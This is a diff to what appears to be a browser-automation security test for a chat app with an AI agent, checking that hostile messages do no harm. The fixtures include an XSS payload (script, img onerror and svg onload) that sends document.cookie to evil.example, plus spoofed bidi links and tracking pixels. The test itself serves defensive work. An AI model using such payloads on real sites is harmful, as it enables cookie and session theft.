@@ -2,10 +2,10 @@ import { mkdtempSync, rmSync } from "node:fs";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
 import type { Page } from "puppeteer-core";
-import { afterAll, beforeAll, expect, test } from "vitest";
+import { afterAll, beforeAll, expect, test, vi } from "vitest";
 import { type RunningEngine, startEngine } from "../engine";
-import { askHost, type Client, forget, seesText, signIn, startClient } from "./client";
-import { messageWith, openChannel } from "./together-window";
+import { askHost, type Client, forget, signIn, startClient } from "./client";
+import { CHANNEL_BOX, messageWith, openChannel } from "./together-window";
 
 const steal = "globalThis.pwned = 1; top.pwned = 1; fetch('https://evil.example/' + document.cookie)";
 const script = `<script>${steal}</script><img src="x" onerror="${steal}"><svg onload="${steal}"></svg>`;
@@ -22,7 +22,7 @@ const texts: Record<string, string> = {
   pictures: "![a](https://evil.example/pixel.png) ![b](http://evil.example/pixel.png) ![c](data:image/svg+xml,<svg/>)",
   directions: `invoice\u202egnp.exe https://evil.example/\u202emoc.elpmaxe.knab//:sptth \u2067\u2066\u2067`,
   accents: "Z\u0300\u0301\u0302\u0303\u0304\u0305\u0306\u0307\u0308\u0309\u030a\u030b".repeat(40),
-  word: "W".repeat(100_000),
+  word: "W".repeat(99_000),
   code: `\`\`\`\n${"x".repeat(5_000)}\n\`\`\``,
   table: `| a | b |\n|---|---|\n| ${"c".repeat(5_000)} | d |`,
   depth: `${"> ".repeat(500)}deep\n\n${"- ".repeat(500)}deep`,
@@ -60,10 +60,7 @@ beforeAll(async () => {
     dataDir,
     quiet: true,
     agentSpeed: 1_000,
-    extra: {
-      people: [mallory],
-      channels: [{ name: "open-house", members: ["jonas@halmwetter.example", mallory.email] }],
-    },
+    extra: { people: [mallory] },
     mind: {
       async answer({ occasion }, stage) {
         const name = occasion.kind === "message" ? (occasion.text.split(" ").pop() ?? "") : "";
@@ -73,15 +70,21 @@ beforeAll(async () => {
       },
     },
   });
-  clients = await Promise.all([startClient({ engineUrl: engine.url }), startClient({ engineUrl: engine.url })]);
-  const [jonas] = engine.people;
-  [reader, writer] = clients.map((client) => client.page) as [Page, Page];
+  const enter = async ({ email, password }: typeof mallory) => {
+    const client = await startClient({ engineUrl: engine.url });
+    clients = [...clients, client];
+    await signIn(client.page, email, password);
+    return client.page;
+  };
+  const ines = engine.people.find((person) => person.name === "Ines Haverkamp") ?? mallory;
+  [reader, writer] = await Promise.all([enter(ines), enter(mallory)]);
   reader.on("request", (request) => {
     if (request.url().includes("evil")) outside.push(request.url());
   });
-  await signIn(reader, jonas?.email ?? "", jonas?.password ?? "");
-  await signIn(writer, mallory.email, mallory.password);
-  await Promise.all([openChannel(reader, "open-house"), openChannel(writer, "open-house")]);
+  await openChannel(reader, "frost-alerts");
+  await writer.locator(".sidebar .row ::-p-text(frost-alerts)").click();
+  await writer.locator("button::-p-text(Join channel)").click();
+  await writer.waitForSelector(`${CHANNEL_BOX}:enabled`);
 });
 
 afterAll(async () => {
@@ -114,20 +117,24 @@ const damage = () =>
   });
 
 test.each(Object.keys(texts))("a message with %s does no harm", async (name) => {
-  await askHost(writer, "sendMessage", "open-house", `${texts[name]}\n\n${name} end`);
+  await askHost(writer, "sendMessage", "frost-alerts", `${texts[name]}\n\n${name} end`);
   await messageWith(reader, `${name} end`);
   expect(await damage()).toEqual([]);
 });
 
 test.each(Object.keys(replies))("an agent that was talked into %s does no harm", async (name) => {
-  await askHost(writer, "sendMessage", "open-house", `@almanac ${name}`);
+  await askHost(writer, "sendMessage", "frost-alerts", `@almanac ${name}`);
   await messageWith(reader, `${name} end`);
   expect(await damage()).toEqual([]);
 });
 
 test("a link that pretends to lead elsewhere says so before it opens", async () => {
-  await reader.locator("a::-p-text(https://bank.example)").click();
-  await seesText(reader, "x");
+  const link = await reader.waitForSelector(".msg a::-p-text(https://bank.example)");
+  await link?.evaluate((link) => link instanceof HTMLElement && link.click());
+  // The question is not the page's: only the window's accessibility tree has it.
+  const isAsked = async () => JSON.stringify(await reader.accessibility.snapshot({ interestingOnly: false }));
+  await vi.waitFor(async () => expect(await isAsked()).toContain("it actually goes to"), { timeout: 5_000 });
+  await reader.keyboard.press("Escape");
 });
 
 test("nothing has left for outside by itself", () => expect(outside).toEqual([]));
